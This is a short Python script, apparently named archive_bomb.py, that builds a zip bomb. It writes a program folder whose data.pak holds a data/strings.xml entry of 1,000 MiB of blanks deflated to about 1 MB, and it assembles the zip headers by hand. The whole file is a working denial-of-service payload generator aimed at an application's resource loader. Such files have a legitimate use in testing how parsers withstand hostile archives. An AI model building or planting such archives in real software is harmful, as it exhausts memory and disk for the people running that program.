#!/usr/bin/env python3
"""Writes a program folder whose data.pak holds data/strings.xml as a document
of 1,000 MiB of blanks, deflated to about 1 MB with its sizes stated honestly.

usage: archive_bomb.py FOLDER
"""
import os
import sys
import struct
import zlib

folder = sys.argv[1]
os.makedirs(folder, exist_ok=True)
head, tail, blanks = b'<Chapter Name="x">', b'</Chapter>\n', b' ' * (1 << 20)
count = 1000

# A full flush forgets the history, so every block of blanks deflates to the
# same bytes: one block is deflated and repeated.
packer = zlib.compressobj(9, zlib.DEFLATED, -15)
first = packer.compress(head) + packer.flush(zlib.Z_FULL_FLUSH)
block = packer.compress(blanks) + packer.flush(zlib.Z_FULL_FLUSH)
last = packer.compress(tail) + packer.flush()
packed = first + block * count + last
crc = zlib.crc32(head)
for _ in range(count):
    crc = zlib.crc32(blanks, crc)
crc = zlib.crc32(tail, crc)
size = len(head) + len(blanks) * count + len(tail)

# The zip headers, field by field: one deflated entry, no extra fields.
name = b'data/strings.xml'
sizes = struct.pack('<III', crc, len(packed), size)
local = b'PK\x03\x04' + struct.pack('<HHHI', 20, 0, 8, 0) + sizes + struct.pack('<HH', len(name), 0) + name
directory = (b'PK\x01\x02' + struct.pack('<HHHHI', 20, 20, 0, 8, 0) + sizes +
             struct.pack('<HHHHHII', len(name), 0, 0, 0, 0, 0, 0) + name)
end = b'PK\x05\x06' + struct.pack('<HHHHIIH', 0, 0, 1, 1, len(directory), len(local) + len(packed), 0)
with open(os.path.join(folder, 'data.pak'), 'wb') as out:
    out.write(local + packed + directory + end)
